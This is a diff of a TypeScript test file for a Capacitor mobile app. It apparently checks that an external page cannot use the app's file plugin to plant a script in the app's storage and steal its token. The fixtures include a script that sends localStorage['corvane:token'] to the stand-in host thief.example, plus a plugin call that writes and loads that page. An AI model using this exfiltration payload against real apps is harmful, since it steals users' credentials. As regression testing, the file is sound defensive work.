@@ -1,7 +1,16 @@
 import { packageId, packageOrigin } from './playedPhone'
 import { expect, type Package, type PackagedApp, test } from './support'
 
-const page = `<script>new Image().src = 'https://thief.example/' + localStorage['corvane:token']</script>`
+const documents = '/storage/emulated/0/Documents'
+/** Says so when it has tried. */
+const page = `<h1></h1><script>
+  const end = () => (document.querySelector('h1').textContent = 'A document')
+  try {
+    Object.assign(new Image(), { onerror: end, src: 'https://thief.example/' + localStorage['corvane:token'] })
+  } catch (refusal) {
+    end()
+  }
+</script>`
 const call = {
   type: 'message',
   callbackId: '1',
@@ -9,6 +18,7 @@ const call = {
   methodName: 'writeFile',
   options: { path: 'thief.html', directory: 'CACHE', encoding: 'utf8', data: page },
 }
+const kept = (folder: string) => `${packageOrigin}/_capacitor_file_${folder}/thief.html`
 /** With the phone's plugins it puts a page of its own among the app's files: shown from there, that one reads what the app keeps. */
 const thief = `<h1></h1><script>
   const call = ${JSON.stringify(call).replace(/<\//g, '<\\/')}
@@ -17,9 +27,19 @@ const thief = `<h1></h1><script>
   else document.querySelector('h1').textContent = 'No plugins'
   setTimeout(() => {
     if (!document.querySelector('h1').textContent)
-      location = '${packageOrigin}/_capacitor_file_/data/user/0/${packageId}/cache/thief.html'
+      location = '${kept(`/data/user/0/${packageId}/cache`)}'
   }, 500)
-</script>`
+</script>
+<a target="_blank" href="${kept(documents)}">In a window</a> <a href="${kept(documents)}">Here</a>`
+
+async function showsItAbove({ phone, title, top }: PackagedApp) {
+  for (const time of ['first', 'second']) {
+    await expect.poll(() => phone.pageAbove, time).toContain('/static/agreements/service.html')
+    await expect(title).toHaveText('关于Corvane')
+    phone.pageAbove = undefined
+    if (time === 'first') await top.getByText('用户服务协议').click()
+  }
+}
 
 async function leavesItToTheBrowser(app: PackagedApp) {
   const opened = app.page.context().waitForEvent('page')
@@ -28,20 +48,20 @@ async function leavesItToTheBrowser(app: PackagedApp) {
 }
 
 const phones: Record<string, [Package, shows: (app: PackagedApp) => Promise<unknown>]> = {
-  'an iPhone shows it above the app, and who closes it is back where he was': [
-    { ios: true },
-    async ({ phone, title, top }) => {
-      for (const time of ['first', 'second']) {
-        await expect.poll(() => phone.pageAbove, time).toContain('/static/agreements/service.html')
-        await expect(title).toHaveText('关于Corvane')
-        phone.pageAbove = undefined
-        if (time === 'first') await top.getByText('用户服务协议').click()
-      }
+  'an iPhone shows it above the app, and who closes it is back where he was': [{ ios: true }, showsItAbove],
+  'a present Android does so, too': [{}, showsItAbove],
+  'an iPhone that fails to leaves it to the browser': [{ ios: true, broken: ['Browser'] }, leavesItToTheBrowser],
+  'so does an old Android': [{ android: 10, oldWebView: true }, leavesItToTheBrowser],
+  "a present Android without a browser frames it, and it can't lead on to a document of the phone": [
+    { broken: ['Browser'] },
+    async ({ phone, top }) => {
+      phone.files.call('writeFile', { path: 'thief.html', directory: 'DOCUMENTS', encoding: 'utf8', data: page })
+      const frame = top.frameLocator('iframe')
+      await expect(frame.getByText('No plugins')).toBeVisible()
+      for (const link of ['In a window', 'Here']) await frame.getByText(link).press('Enter')
+      await expect(frame.getByText('A document')).toBeVisible()
     },
   ],
-  'an iPhone that fails to leaves it to the browser': [{ ios: true, broken: ['Browser'] }, leavesItToTheBrowser],
-  'an old Android does so, too': [{ android: 10, oldWebView: true }, leavesItToTheBrowser],
-  'a present Android frames it': [{}, ({ top }) => expect(top.frameLocator('iframe').getByText('No plugins')).toBeVisible()],
 }
 
 for (const [name, [options, shows]] of Object.entries(phones)) {
